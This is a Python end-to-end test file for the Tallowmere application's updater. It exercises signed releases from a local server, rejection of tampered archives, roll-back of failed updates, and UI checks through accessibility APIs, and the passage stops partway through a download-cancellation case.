#!/usr/bin/python3
"""End-to-end checks of the updater with two real bundles, run as a user would run it.

Each case makes a throwaway signing key with the release tool and two copies of the built
bundle: build N, installed into a fresh home's "Applications" folder, and build N+1 with a new
version, released (archived, signed, entered in a feed) by the release tool into a folder that
a small HTTP server of the test serves on the loopback address. Both bundles' Info.plist name
that feed and the key. N runs with its real dashboard under a private X server and D-Bus
session; the update window and the menu are read and driven through AT-SPI, the dashboard's
page through the web process's own accessibility objects. What the dashboard did is read from
its files in the data folder (backups/, update.log, page.log), what the helper did from the
bundle on disk, the processes and the freedesktop Trash of that home.

    update_e2e.py --bundle BUILD/Tallowmere.app --release-tool BUILD/tools/tallowmere-release
                  --artifacts BUILD/artifacts --case NAME
"""

import base64
import ctypes
import datetime
import grp
import hashlib
import io
import http.server
import json
import os
import plistlib
import pwd
import shutil
import signal
import subprocess
import sys
import tarfile
import threading

sys.dont_write_bytecode = True  # keep the source tree clean
HERE = os.path.dirname(os.path.abspath(__file__))
sys.path.insert(0, HERE)
import harness  # noqa: E402
from harness import CaseFailure, Session, displays, expect, wait_for  # noqa: E402
from harness.processes import MARK, marked  # noqa: E402
from harness.menus import menu_title  # noqa: E402
from harness.vocabulary import STATE_FOCUSED  # noqa: E402
from lifecycle_e2e import trashed_items, wait_for_alert  # noqa: E402

UPDATE_WINDOW = "Software Update"
CHECK_ITEM = "Check for Updates\u2026"
CHECKING = "Checking for updates\u2026"
UP_TO_DATE = "Tallowmere is up to date"
AVAILABLE = "A new version of Tallowmere is available"
FAILED = "The update failed"
ATTENTION = "Update needs attention"
RETAINED = " Your settings and history are retained."
# What the updater says when the archive does not match its feed entry, and when it matches
# an entry whose signature it does not carry.
DAMAGED = "The downloaded update is damaged or incomplete. Nothing was installed; try again later."
NOT_SIGNED = ("The update information from the server is not signed by Tallowmere\u2019s publisher, so it was not "
              "used. Try again later.")
NO_SPACE = "There is not enough free disk space to install the update. Make some space, then try again."
HELPER_STOP_AT = "TALLOWMERE_UPDATE_HELPER_STOP_AT"
# The unprivileged account the ordinary-user cases run the application as: it is on every Debian
# system, owns no files and has no home of its own, so the case needs to add (and later remove)
# no account, and what it leaves running is found by the case's mark like everything else.
ORDINARY_USER = ("nobody", "nogroup")

# Stand-ins for N+1's executable that run the real one (moved aside as tallowmere.real) and fail
# at a chosen moment. Each writes the pid and start time of N+1's dashboard server to
# DASHBOARD_PID first, so the case can check by process id that nothing of N+1 outlives the
# roll-back.
FIND_DASHBOARD = r"""
here=$(cd "$(dirname "$0")" && pwd -P)
dashboard_server() {
  for p in /proc/[0-9]*; do
    [ "$(readlink "$p/exe" 2>/dev/null)" = "$here/tallowmere-dashboard" ] || continue
    tr '\0' ' ' < "$p/cmdline" | grep -q -e --native-update -e --resolve-profile && continue
    echo "${p#/proc/}"; return 0
  done
  return 1
}
# A pid and its start time (field 22 of its stat; the name has no spaces): a pid alone may be
# taken by another process once the first ended.
identify() { echo "$1 $(cut -d' ' -f22 "/proc/$1/stat")"; }
"""
# The window dies once its dashboard server runs and before that server was verified (its
# health answer never comes).
DIES_BEFORE_VERIFIED = "#!/bin/sh\n" + FIND_DASHBOARD + r"""
TALLOWMERE_DASHBOARD_FAULT_HEALTH_HANG=1 "$here/tallowmere.real" "$@" &
app=$!
until pid=$(dashboard_server); do kill -0 $app 2>/dev/null || exit 1; sleep 0.1; done
identify "$pid" > "DASHBOARD_PID"
kill -9 $app
exit 1
"""
# The window crashes right after it reported its dashboard verified.
CRASHES_AFTER_VERIFIED = "#!/bin/sh\n" + FIND_DASHBOARD + r"""
"$here/tallowmere.real" "$@" &
app=$!
until [ "$(cat "$TALLOWMERE_UPDATE_REPORT" 2>/dev/null)" = verified ]; do kill -0 $app 2>/dev/null || exit 1; sleep 0.1; done
identify "$(dashboard_server)" > "DASHBOARD_PID"
kill -SEGV $app
wait $app
exit 139
"""
NOTES = "Faster start-up.\nThe incident list keeps its place.\n"


# --- the release server --------------------------------------------------------------------

class ReleaseServer:
    """Serves a folder on 127.0.0.1 as the update server would, remembering what was asked.
    The feed can be held back until the test lets it go, so a check can be seen under way, and
    an archive can stop after its first mebibyte, so a download can be seen under way."""

    HELD_PART = 1024 * 1024

    def __init__(self, folder):
        self.folder = folder
        self.requests = []
        self.feed_released = threading.Event()
        self.feed_released.set()
        self.archive_released = threading.Event()
        self.archive_released.set()
        server = self

        class Handler(http.server.SimpleHTTPRequestHandler):
            def __init__(self, *arguments, **keywords):
                super().__init__(*arguments, directory=folder, **keywords)

            def do_GET(self):
                server.requests.append(self.path)
                if self.path.split("?")[0].endswith("/feed.json"):
                    server.feed_released.wait(300)
                super().do_GET()

            def copyfile(self, source, target):
                try:
                    if self.path.split("?")[0].endswith(".tar.gz") and not server.archive_released.is_set():
                        target.write(source.read(server.HELD_PART))
                        target.flush()
                        server.archive_released.wait(300)
                    shutil.copyfileobj(source, target)
                except (BrokenPipeError, ConnectionResetError):
                    pass  # the updater cancelled the download

            def log_message(self, *arguments):
                pass

        self.httpd = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        self.httpd.daemon_threads = True
        self.port = self.httpd.server_address[1]
        self.thread = threading.Thread(target=self.httpd.serve_forever, daemon=True)
        self.thread.start()

    @property
    def base(self):
        return f"http://127.0.0.1:{self.port}"

    def asked_for(self, name):
        return [path for path in self.requests if path.split("?")[0].endswith("/" + name)]

    def close(self):
        self.feed_released.set()
        self.archive_released.set()
        self.httpd.shutdown()
        self.httpd.server_close()


# --- bundles -------------------------------------------------------------------------------

def info_path(bundle):
    return os.path.join(bundle, "Contents", "Info.plist")


def read_info(bundle):
    with open(info_path(bundle), "rb") as source:
        return plistlib.load(source)


def stamp(bundle, feed, public_key, build=None, version=None):
    """Re-stamps a bundle's Info.plist as a release build would have it."""
    info = read_info(bundle)
    info["TallowmereUpdateFeedURL"] = feed
    info["TallowmereUpdatePublicKey"] = public_key
    if build is not None:
        info["CFBundleVersion"] = str(build)
    if version is not None:
        info["CFBundleShortVersionString"] = version
    with open(info_path(bundle), "wb") as target:
        plistlib.dump(info, target, fmt=plistlib.FMT_XML)


def build_of(bundle):
    try:
        return int(read_info(bundle)["CFBundleVersion"])
    except (OSError, KeyError, ValueError, plistlib.InvalidFileException):
        return None  # in the middle of being exchanged


def next_version(version):
    parts = version.split(".")
    parts[-1] = str(int(parts[-1]) + 1)
    return ".".join(parts)


AdoptedProcess = harness.AdoptedProcess


def processes_of_home(home):
    """Every process of the application, its dashboard and the helper that runs with this
    home, wherever its executable lies now (moved aside, in the Trash, copied out)."""
    found = []
    for pid, (_, name, _) in harness.all_processes().items():
        if pid == os.getpid() or not name.startswith("tallowmere"):
            continue
        try:
            with open(f"/proc/{pid}/environ", "rb") as environ:
                variables = environ.read().split(b"\0")
        except OSError:
            continue
        if b"HOME=" + os.fsencode(home) in variables:
            found.append(pid)
    return found


# --- the session ---------------------------------------------------------------------------

class UpdateSession(Session):
    """Bundle N in the home's Applications folder with its standard data folder (the helper
    starts each version as the desktop would, without arguments), a signing key, the release
    server and bundle N+1."""

    def __init__(self, root, bundle, artifacts, case, release_tool):
        super().__init__(root, bundle, artifacts, case)
        self.use_standard_data()
        self.release_tool = release_tool
        os.environ["TALLOWMERE_UPDATER_ALLOW_LOOPBACK_HTTP"] = "1"
        os.environ["XDG_STATE_HOME"] = os.path.join(self.home, ".local", "state")
        self.dist = os.path.join(root, "dist")
        os.makedirs(self.dist)
        self.server = ReleaseServer(self.dist)
        self.key = os.path.join(root, "release.key")
        made = subprocess.run([release_tool, "keygen", self.key], capture_output=True, text=True, timeout=60)
        expect(made.returncode == 0, f"keygen failed: {made.stderr}")
        self.public_key = made.stdout.strip()
        self.feed = f"{self.server.base}/feed.json"
        info = read_info(self.bundle)
        self.build = int(info["CFBundleVersion"])
        self.version = info["CFBundleShortVersionString"]
        self.next_build = self.build + 1
        self.next_version_text = next_version(self.version)
        stamp(self.bundle, self.feed, self.public_key)
        self.first_pid = None
        self.next_dashboard_pid_file = os.path.join(root, "next-dashboard.pid")
        self.mounts = []

    # Releases -------------------------------------------------------------------------------

    def make_bundle(self, name, build, version):
        folder = os.path.join(self.root, name)
        os.makedirs(folder)
        bundle = os.path.join(folder, "Tallowmere.app")
        shutil.copytree(self.source_bundle, bundle, symlinks=True)
        stamp(bundle, self.feed, self.public_key, build, version)
        return bundle

    def release(self, bundle):
        notes = os.path.join(self.root, "notes.txt")
        with open(notes, "w", encoding="utf-8") as text:
            text.write(NOTES)
        made = subprocess.run([self.release_tool, "release", "--bundle", bundle, "--key", self.key, "--out",
                               self.dist, "--url-base", self.server.base, "--notes", notes],
                              capture_output=True, text=True, timeout=300)
        expect(made.returncode == 0, f"the release tool failed: {made.stderr}")

    def release_next(self, exits_at_once=False, stand_in=None):
        """Releases N+1; one that exits at once has a script in place of its executable, and
        `stand_in` is a script that runs the real executable and fails as it says."""
        bundle = self.make_bundle("next", self.next_build, self.next_version_text)
        if stand_in:
            executable = os.path.join(bundle, "Contents", "MacOS", "tallowmere")
            os.rename(executable, executable + ".real")
            with open(executable, "w", encoding="utf-8") as script:
                script.write(stand_in.replace("DASHBOARD_PID", self.next_dashboard_pid_file))
            os.chmod(executable, 0o755)
        if exits_at_once:
            executable = os.path.join(bundle, "Contents", "MacOS", "tallowmere")
            os.remove(executable)
            with open(executable, "w", encoding="utf-8") as script:
                script.write("#!/bin/sh\nexit 1\n")
            os.chmod(executable, 0o755)
        self.release(bundle)

    def feed_entry(self):
        with open(os.path.join(self.dist, "feed.json"), encoding="utf-8") as source:
            feed = json.load(source)
        return feed, feed["releases"][0]

    def archive(self):
        _, entry = self.feed_entry()
        return os.path.join(self.dist, entry["url"].rsplit("/", 1)[1])

    def tamper(self, fix_digest):
        """Changes one byte of the signed archive; with `fix_digest`, the feed's digest follows
        it, as someone who can change the server but not the key would do."""
        path = self.archive()
        with open(path, "r+b") as archive:
            archive.seek(os.path.getsize(path) // 2)
            byte = archive.read(1)
            archive.seek(-1, os.SEEK_CUR)
            archive.write(bytes([byte[0] ^ 0x01]))
        if fix_digest:
            feed, entry = self.feed_entry()
            with open(path, "rb") as archive:
                entry["sha256"] = hashlib.sha256(archive.read()).hexdigest()
            with open(os.path.join(self.dist, "feed.json"), "w", encoding="utf-8") as target:
                json.dump(feed, target)

    # What the user does and sees ------------------------------------------------------------

    def launch(self, faults=None):
        shell = super().launch(faults)
        self.first_pid = shell.pid
        return shell

    def choose_check_for_updates(self):
        self.choose_menu_item(CHECK_ITEM)

    def choose_menu_item(self, title):
        """An item of the Tallowmere menu, as a person reaches it with the keyboard: F10 opens
        the menu, Down moves to the item (its focus read through AT-SPI), Return chooses it.
        (The item's own AT-SPI action answers only once what it opened is dismissed.)"""
        menu = menu_title(self, "Tallowmere")
        self.press_keys("F10")

        def items():
            fresh = menu.refreshed()
            return [node for node in fresh.below() if node.role_name == "menu item" and node != fresh and node.name]
        names = [node.name for node in wait_for("the Tallowmere menu", items, 30)]
        expect(title in names, f"the Tallowmere menu has no {title!r}: {names}")

        def focused():
            return [node.name for node in items() if node.has_state(STATE_FOCUSED)]
        for _ in names:
            current = wait_for("a focused item in the Tallowmere menu", focused, 30)[0]
            if current == title:
                self.press_keys("Return")
                return
            self.press_keys("Down")
            wait_for("the focus to move on", lambda: focused() and focused()[0] != current, 30)
        raise CaseFailure(f"the keyboard never reached {title!r} in {names}")

    def update_window(self):
        for window in self.widgets("frame") + self.widgets("dialog") + self.widgets("window"):
            if window.name == UPDATE_WINDOW:
                return window
        return None

    def update_window_texts(self):
        """Every name in the update window, and the contents of its text views (the notes)."""
        window = self.update_window()
        texts = []
        for node in window.below() if window is not None else []:
            if node.name:
                texts.append(node.name)
            if node.role_name == "text":
                try:
                    texts.append(node.queryText().getText(0, -1))
                except NotImplementedError:
                    pass
        return texts

    def wait_for_update_window(self, text, timeout=120):
        seen = []

        def shows():
            seen[:] = self.update_window_texts()
            return text in seen
        try:
            wait_for(f"the update window to show {text!r}", shows, timeout)
        except CaseFailure as failure:
            raise CaseFailure(f"{failure}; the update window read {seen!r}") from None
        return self.update_window()

    def update_window_visible(self):
        found = subprocess.run(["xdotool", "search", "--onlyvisible", "--pid", str(self.shell.pid), "--name",
                                f"^{UPDATE_WINDOW}$"], capture_output=True, text=True, timeout=30).stdout.split()
        return bool(found)

    def offered_update(self):
        """Checks from the menu and reads the offer of N+1."""
        self.choose_check_for_updates()
        window = self.wait_for_update_window(AVAILABLE)
        texts = self.update_window_texts()
        offer = f"Tallowmere {self.next_version_text} is available; you have {self.version}."
        expect(offer in texts, f"the update window should say {offer!r}: {texts!r}")
        expect(any(NOTES.strip() in text for text in texts),
               f"the update window should show the release notes: {texts!r}")
        return window

    # What the dashboard did --------------------------------------------------------------

    def update_log(self):
        return self.data_log("update.log")

    def events(self, kind):
        return [entry for entry in self.update_log() if entry.get("event") == kind]

    def backups(self):
        folder = os.path.join(self.data, "backups")
        return sorted(os.listdir(folder)) if os.path.isdir(folder) else []

    def applications_folder(self):
        return sorted(os.listdir(os.path.dirname(self.bundle)))

    # The version that runs now ------------------------------------------------------------

    def wait_for_new_application(self, timeout=180):
        """The application started again by the helper from the bundle's place: the test
        watches that process from here on."""
        def started():
            return [pid for pid in harness.processes_running(self.executable) if pid != self.first_pid]
        pid = wait_for("the application to start again from its bundle", started, timeout)[0]
        self.shell = AdoptedProcess(pid)
        return pid

    def close(self):
        super().close()
        for pid in processes_of_home(self.home):
            try:
                os.kill(pid, signal.SIGKILL)
            except ProcessLookupError:
                pass
        self.stop_ordinary_user()
        self.server.close()
        for mount in reversed(self.mounts):
            subprocess.run(["umount", "--lazy", mount], capture_output=True, timeout=60)

    # An ordinary user ---------------------------------------------------------------------------

    def run_as_ordinary_user(self):
        """From here on the application, what it starts, its session bus (with the accessibility
        bus that bus starts) and the accessibility reader run as ORDINARY_USER, who owns the home
        and a runtime folder of its own. The test itself stays root: it reads their files and
        processes and stops them at the end. The X server admits local clients of any user."""
        user, group = pwd.getpwnam(ORDINARY_USER[0]).pw_uid, grp.getgrnam(ORDINARY_USER[1]).gr_gid
        self.user = user
        self.run_as = ["setpriv", f"--reuid={user}", f"--regid={group}", "--clear-groups", "--"]
        self.environment_before = {name: os.environ.get(name) for name in
                                   ("XDG_RUNTIME_DIR", "DBUS_SESSION_BUS_ADDRESS", "AT_SPI_BUS_ADDRESS")}
        # The user passes through the case's folder to its home and runtime folder, and may read
        # it, as anyone may read /run/user: the web engine's sandbox (bubblewrap 0.12) opens each
        # folder above a path it binds, and with search permission only it refuses ("Can't mkdir
        # parents for …/user-runtime/at-spi: Permission denied"), so the page never loads.
        os.chmod(self.root, 0o755)
        runtime = os.path.join(self.root, "user-runtime")
        os.makedirs(runtime, mode=0o700)
        os.chown(runtime, user, group)
        for folder, folders, files in os.walk(self.home):
            for name in [folder] + [os.path.join(folder, entry) for entry in folders + files]:
                os.lchown(name, user, group)
        os.environ["XDG_RUNTIME_DIR"] = runtime
        os.environ.pop("AT_SPI_BUS_ADDRESS", None)
        self.user_bus, os.environ["DBUS_SESSION_BUS_ADDRESS"] = displays.start_session_bus(
            dict(os.environ), run_as=self.run_as)
        self.accessibility.close()
        self.accessibility = harness.AccessibilityReader(self.accessibility.log_path, run_as=self.run_as)

    def user_of(self, pid):
        """The real user id a process runs as."""
        with open(f"/proc/{pid}/status", encoding="utf-8") as status:
            for line in status:
                if line.startswith("Uid:"):
                    return int(line.split()[1])
        raise CaseFailure(f"process {pid} has no user id")

    def expect_running_as_ordinary_user(self):
        for pid in [self.shell.pid] + harness.processes_running(self.dashboard_executable):
            expect(self.user_of(pid) == self.user, f"process {pid} should run as {ORDINARY_USER[0]}")

    def stop_ordinary_user(self):
        """Stops the user's session bus and what it started (the accessibility bus and registry,
        the settings service): each of them carries the case's mark and the user's id."""
        if getattr(self, "user", None) is None:
            return
        displays.stop_politely(self.user_bus)
        mark = os.environ[MARK]

        def left():
            return [pid for pid in marked(mark) if pid != os.getpid() and self.user_of_or_none(pid) == self.user]
        for _ in range(3):
            for pid in left():
                try:
                    os.kill(pid, signal.SIGKILL)
                except ProcessLookupError:
                    pass
            try:
                wait_for("the user's processes to end", lambda: not left(), 10)
                break
            except CaseFailure:
                continue  # one started meanwhile: its turn now (the runner stops what stays)
        for name, value in self.environment_before.items():
            if value is None:
                os.environ.pop(name, None)
            else:
                os.environ[name] = value
        self.user = None

    def user_of_or_none(self, pid):
        try:
            return self.user_of(pid)
        except (OSError, CaseFailure):
            return None

    def rewrite_archive_with_read_only_folders(self):
        """Makes every folder of the released archive mode 0555, as a release tool that kept the
        build's modes would have stored a read-only build, and signs the archive and its entry
        again with the release key (libsodium, as the release tool signs)."""
        path = self.archive()
        rewritten = io.BytesIO()
        with tarfile.open(path, "r:gz") as source, tarfile.open(fileobj=rewritten, mode="w:gz") as target:
            folders = 0
            for member in source.getmembers():
                if member.isdir():
                    member.mode = 0o555
                    folders += 1
                target.addfile(member, source.extractfile(member) if member.isfile() else None)
        expect(folders > 3, f"the archive should hold the bundle's folders, found {folders}")
        archive = rewritten.getvalue()
        with tarfile.open(fileobj=io.BytesIO(archive), mode="r:gz") as check:
            modes = {member.name.rstrip("/"): member.mode for member in check.getmembers() if member.isdir()}
        expect(modes.get("Tallowmere.app") == 0o555, f"the archive's Tallowmere.app should be read-only: {modes}")
        with open(path, "wb") as target:
            target.write(archive)

        sodium = ctypes.CDLL("libsodium.so.23")
        expect(sodium.sodium_init() >= 0, "libsodium does not start")
        with open(self.key, encoding="ascii") as source:
            secret = base64.b64decode(source.read().strip())
        state = ctypes.create_string_buffer(sodium.crypto_sign_ed25519ph_statebytes())
        signature = ctypes.create_string_buffer(64)
        sodium.crypto_sign_ed25519ph_init(state)
        sodium.crypto_sign_ed25519ph_update(state, archive, ctypes.c_ulonglong(len(archive)))
        sodium.crypto_sign_ed25519ph_final_create(state, signature, None, secret)
        feed, entry = self.feed_entry()
        entry.update(length=len(archive), sha256=hashlib.sha256(archive).hexdigest(),
                     signature=base64.b64encode(signature.raw).decode())
        # The entry's canonical form (the README's "The feed"): every other field, keys in byte
        # order, no spaces, UTF-8.
        canonical = json.dumps({key: value for key, value in entry.items() if key != "entrySignature"},
                               sort_keys=True, separators=(",", ":"), ensure_ascii=False).encode()
        sodium.crypto_sign_detached(signature, None, canonical, ctypes.c_ulonglong(len(canonical)), secret)
        entry["entrySignature"] = base64.b64encode(signature.raw).decode()
        with open(os.path.join(self.dist, "feed.json"), "w", encoding="utf-8") as target:
            json.dump(feed, target)

    # Faults ---------------------------------------------------------------------------------

    def update_helpers(self):
        return [pid for pid in processes_of_home(self.home)
                if harness.all_processes().get(pid, (0, ""))[1].startswith("tallowmere-upd")]

    def next_dashboard_pid(self):
        """N+1's dashboard as (pid, start time), as its stand-in wrote it."""
        with open(self.next_dashboard_pid_file, encoding="utf-8") as source:
            pid, start = source.read().split()
        return int(pid), int(start)

    def limit_disk(self, size):
        """Puts the Applications folder, bundle N in it, on a file system of `size` bytes."""
        folder = os.path.dirname(self.bundle)
        aside = os.path.join(self.root, "aside")
        shutil.move(folder, aside)
        os.makedirs(folder)
        mounted = subprocess.run(["mount", "-t", "tmpfs", "-o", f"size={size},mode=0755", "tmpfs", folder],
                                 capture_output=True, text=True, timeout=60)
        expect(mounted.returncode == 0, f"could not mount a small file system (run as root): {mounted.stderr}")
        self.mounts.append(folder)
        for name in os.listdir(aside):
            shutil.move(os.path.join(aside, name), os.path.join(folder, name))
        os.rmdir(aside)


# --- cases ---------------------------------------------------------------------------------

def install_and_wait_for_exit(session, timeout=240):
    window = session.offered_update()
    session.screenshot_when_drawn("update-offered")
    session.press_button("Install Update", within=window)
    status = session.wait_for_exit(timeout)
    expect(status == 0, f"N should end through its normal termination, not with status {status}")


def install_released_next(session, **release):
    """N, on its dashboard, installs the N+1 released as `release` says and ends; answers how
    many pages the window had loaded before."""
    session.release_next(**release)
    session.launch()
    session.wait_for_dashboard_page()
    loads_before = len(session.page_loads())
    install_and_wait_for_exit(session)
    return loads_before


def case_install(session):
    """Build N is offered N+1, installs it with one click and is back on the dashboard on N+1:
    the dashboard backed up its data and stopped, N+1 ran "finish" before it showed the
    dashboard, and N's bundle went to the Trash."""
    session.release_next()
    installs_released_next(session)


def installs_released_next(session):
    """The whole of an update that works, from N's start to N+1 kept and N in the Trash."""
    session.launch()
    session.wait_for_dashboard_page()
    dashboards = harness.processes_running(session.dashboard_executable)
    expect(len(dashboards) == 1, f"one dashboard should run, found {dashboards}")
    finishes_at_start = len(session.events("finish"))
    loads_before = len(session.page_loads())

    install_and_wait_for_exit(session)
    prepared = session.events("prepare")
    expect(len(prepared) == 1, f"the dashboard should have run one \"prepare\": {session.update_log()!r}")
    expect(prepared[0].get("server") == "asked to stop", f"\"prepare\" should have stopped the server: {prepared}")
    backup = os.path.join(session.data, prepared[0]["backup"])
    expect(os.path.isdir(backup) and os.listdir(backup), f"the backup folder {backup} should hold the data")
    expect(os.path.isfile(os.path.join(backup, "page.log")), "the backup should hold the page log")
    # The application ends only once its dashboard has stopped.
    expect(all(AdoptedProcess(pid).poll() is not None for pid in dashboards), "N's dashboard should have stopped")

    session.wait_for_new_application()
    expect(build_of(session.bundle) == session.next_build,
           f"the bundle in Applications should be N+1, is {build_of(session.bundle)}")
    expect(read_info(session.bundle)["CFBundleShortVersionString"] == session.next_version_text,
           "the bundle in Applications should carry N+1's version")
    wait_for("N+1 to run \"finish\"", lambda: len(session.events("finish")) > finishes_at_start, 90)
    loads = session.wait_for_dashboard_page(count=loads_before + 1, timeout=120)
    shown = loads[loads_before]
    expect(shown.get("tokenAccepted") is True, f"N+1's dashboard should accept its launch token: {shown}")
    finish = session.events("finish")[finishes_at_start]
    expect(finish["time"] <= shown["time"], f"\"finish\" ({finish}) should come before N+1's dashboard ({shown})")
    session.screenshot_when_drawn("update-installed")

    def old_bundle_trashed():
        for original, (stored, info) in trashed_items().items():
            if build_of(stored) == session.build:
                return original, stored, info
        return None
    original, stored, info = wait_for("N's bundle in the Trash", old_bundle_trashed, 180)
    expect(os.path.isabs(original) and os.path.dirname(original) == os.path.dirname(session.bundle),
           f"the Trash record should name where N lay, beside the bundle: {original} -> {stored}")
    with open(info, encoding="utf-8") as record:
        fields = dict(line.split("=", 1) for line in record.read().splitlines()[1:] if "=" in line)
    datetime.datetime.strptime(fields["DeletionDate"], "%Y-%m-%dT%H:%M:%S")
    expect(os.path.dirname(stored) == os.path.join(os.environ["XDG_DATA_HOME"], "Trash", "files"),
           f"N's bundle should be in the Trash's files folder: {stored}")
    expect(os.path.isfile(os.path.join(stored, "Contents", "MacOS", "tallowmere")), "the trashed N is whole")
    expect(session.shell.poll() is None, "N+1 should keep running once it is kept")
    expect(not os.path.exists(os.path.join(os.environ["XDG_STATE_HOME"], "Tallowmere", "update-undone")),
           "a kept update leaves no record of an undone one")
    wait_for("only the bundle in Applications", lambda: session.applications_folder() == ["Tallowmere.app"], 60)


def tampered(fix_digest, message):
    def case(session):
        session.release_next()
        session.tamper(fix_digest)
        session.launch()
        session.wait_for_dashboard_page()
        if fix_digest:
            # The digest is part of the signed entry: the feed itself is refused, nothing fetched.
            session.choose_check_for_updates()
        else:
            window = session.offered_update()
            session.press_button("Install Update", within=window)
        session.wait_for_update_window(FAILED, 180)
        texts = session.update_window_texts()
        expect(message in texts, f"the update window should say {message!r}: {texts!r}")
        expect(bool(session.server.asked_for(os.path.basename(session.archive()))) != fix_digest,
               "the archive should have been fetched only when the feed was left alone")
        session.screenshot_when_drawn(f"update-refused-{'signature' if fix_digest else 'digest'}")
        session.press_button("OK", within=session.update_window())
        expect(session.shell.poll() is None, "N should keep running")
        expect(build_of(session.bundle) == session.build, "N's bundle should stay in Applications")
        expect(not session.events("prepare") and not session.backups(),
               f"nothing may be prepared for a refused archive: {session.update_log()!r}")
        wait_for("nothing but N's bundle in Applications",
                 lambda: session.applications_folder() == ["Tallowmere.app"], 60)
        expect(not trashed_items(), f"nothing should be in the Trash: {sorted(trashed_items())}")
        expect(harness.processes_running(session.dashboard_executable), "N's dashboard should keep running")
    case.__doc__ = (f"An archive changed by one byte after signing{' (its digest changed in the feed too)' if fix_digest else ''}"
                    f" is refused with {message!r}; nothing is installed and N keeps running.")
    return case


def failed_preparation(session):
    """Offers N+1 to N whose dashboard refuses "prepare", installs, and checks the alert and the
    recovery that follows it."""
    reason = "The backup folder is not writable.\n"
    session.release_next()
    session.launch({"NATIVE_UPDATE_PREPARE_STATUS": "1", "NATIVE_UPDATE_PREPARE_STDERR": "text:" + reason})
    session.wait_for_dashboard_page()
    finishes_at_start = len(session.events("finish"))
    window = session.offered_update()
    session.press_button("Install Update", within=window)
    alert = wait_for_alert(session, ATTENTION, 240)
    texts = session.texts_in(alert)
    expect(reason + RETAINED in texts, f"the alert should give the dashboard's reason: {texts!r}")
    expect(len(session.events("finish")) == finishes_at_start, "\"finish\" may run only after the alert is dismissed")
    session.screenshot_when_drawn("update-prepare-failed")
    session.press_button("OK", within=alert)
    wait_for("\"finish\" after the alert", lambda: len(session.events("finish")) > finishes_at_start, 60)
    expect(session.shell.poll() is None, "N should keep running")
    expect(build_of(session.bundle) == session.build, "N's bundle should stay in Applications")
    expect(not trashed_items(), f"nothing should be in the Trash: {sorted(trashed_items())}")
    expect(harness.processes_running(session.executable) == [session.shell.pid], "only N should run")
    expect(harness.processes_running(session.dashboard_executable), "N's dashboard should keep running")
    wait_for("the refused update to be cleared from beside the bundle",
             lambda: session.applications_folder() == ["Tallowmere.app"], 60)


def case_prepare_fails(session):
    """A "prepare" that fails: its reason in the alert, "finish" only after the alert is
    dismissed, and N's bundle stays and runs."""
    failed_preparation(session)


def case_prepare_fails_then_quit(session):
    """After a "prepare" that failed, quitting N installs nothing: the update it refused is not
    slipped in behind the dashboard's back, and the next start is N again."""
    failed_preparation(session)
    session.quit_application()
    status = session.wait_for_exit(60)
    expect(status == 0, f"N should end normally on Quit, not with status {status}")

    def helpers():
        return [pid for pid in processes_of_home(session.home)
                if harness.all_processes().get(pid, (0, ""))[1].startswith("tallowmere-upd")]
    wait_for("no update helper to be left", lambda: not helpers(), 180)
    expect(build_of(session.bundle) == session.build,
           f"the bundle in Applications should still be N, is {build_of(session.bundle)}")
    expect(not harness.processes_running(session.executable), "nothing may start after Quit")
    wait_for("nothing but N's bundle in Applications", lambda: session.applications_folder() == ["Tallowmere.app"], 60)
    expect(not trashed_items(), f"nothing should be in the Trash: {sorted(trashed_items())}")


def case_new_version_exits(session):
    """N+1 whose executable exits at once: the helper undoes the update, N runs again and its
    update window says so."""
    loads_before = install_released_next(session, exits_at_once=True)
    expect(session.events("prepare"), "the dashboard should have prepared the update")
    session.wait_for_new_application(timeout=240)
    expect(build_of(session.bundle) == session.build, f"N should be back in Applications, found {build_of(session.bundle)}")
    message = f"The update to {session.next_build} could not start and was undone."
    session.wait_for_update_window(message, 120)
    texts = session.update_window_texts()
    expect(FAILED in texts, f"the update window should say {FAILED!r}: {texts!r}")
    expect(not os.path.exists(os.path.join(os.environ["XDG_STATE_HOME"], "Tallowmere", "update-undone")),
           "the record of the undone update is taken once it is shown")
    session.screenshot_when_drawn("update-undone")
    session.press_button("OK", within=session.update_window())
    session.wait_for_dashboard_page(count=loads_before + 1, timeout=120)
    expect(session.shell.poll() is None, "N should keep running")
    wait_for("nothing but N's bundle in Applications", lambda: session.applications_folder() == ["Tallowmere.app"], 60)


def case_up_to_date(session):
    """N with a feed whose newest build is N: "Tallowmere is up to date" with its version."""
    session.release(session.make_bundle("same", session.build, session.version))
    session.launch()
    session.wait_for_dashboard_page()
    session.choose_check_for_updates()
    session.wait_for_update_window(UP_TO_DATE)
    texts = session.update_window_texts()
    detail = f"Tallowmere {session.version} ({session.build}) is the newest version."
    expect(detail in texts, f"the update window should say {detail!r}: {texts!r}")
    expect(session.server.asked_for("feed.json"), "the feed should have been read")
    expect(not session.server.asked_for(os.path.basename(session.archive())), "no archive may be fetched")
    session.screenshot_when_drawn("update-up-to-date")
    session.press_button("OK", within=session.update_window())


def case_page_asks_for_check(session):
    """The dashboard page's "Check for updates" reaches the real updater: the request file is
    taken up by the host's poll, the update window comes up checking and then answers."""
    import notification_e2e
    session.release_next()
    session.launch()
    session.wait_for_dashboard_page()
    request = os.path.join(session.data, "native-update.request")
    session.server.feed_released.clear()  # the check stays visible until the feed is let go
    page = notification_e2e.Page(session)
    try:
        button = page.button("Check for updates")
        expect(button.do_action("press"), "the page's button refused its press action")
    finally:
        page.close()
    session.wait_for_update_window(CHECKING, 60)
    expect(session.update_window_visible(), "the update window should be on the screen")
    expect(not os.path.exists(request), "the host should have taken the request file")
    session.screenshot_when_drawn("update-checking")
    session.server.feed_released.set()
    session.wait_for_update_window(AVAILABLE, 120)
    offer = f"Tallowmere {session.next_version_text} is available; you have {session.version}."
    expect(offer in session.update_window_texts(), f"the update window should say {offer!r}")
    session.press_button("Remind Me Later", within=session.update_window())


def megabytes(size):
    """A size as the download window writes it: tenths of a megabyte, rounded half up."""
    tenths = (size + 50_000) // 100_000
    return f"{tenths // 10}.{tenths % 10} MB"


def case_download_cancelled(session):
    """Cancel while the archive is coming: the download window showed its progress against the
    archive's size, and after Cancel nothing is installed or left behind; a new check offers the
    update again."""
    session.release_next()
    session.server.archive_released.clear()  # the archive stops after its first part
    session.launch()
    session.wait_for_dashboard_page()
    window = session.offered_update()
    session.press_button("Install Update", within=window)
    session.wait_for_update_window(f"Downloading Tallowmere {session.next_version_text}\u2026", 120)
    total = megabytes(os.path.getsize(session.archive()))
    seen = []

    def part_received():
        seen[:] = session.update_window_texts()
        return [text for text in seen if text.endswith(f" of {total}") and not text.startswith(total)]
    try:
        wait_for(f"a size line of {total}", part_received, 60)
    except CaseFailure as failure:
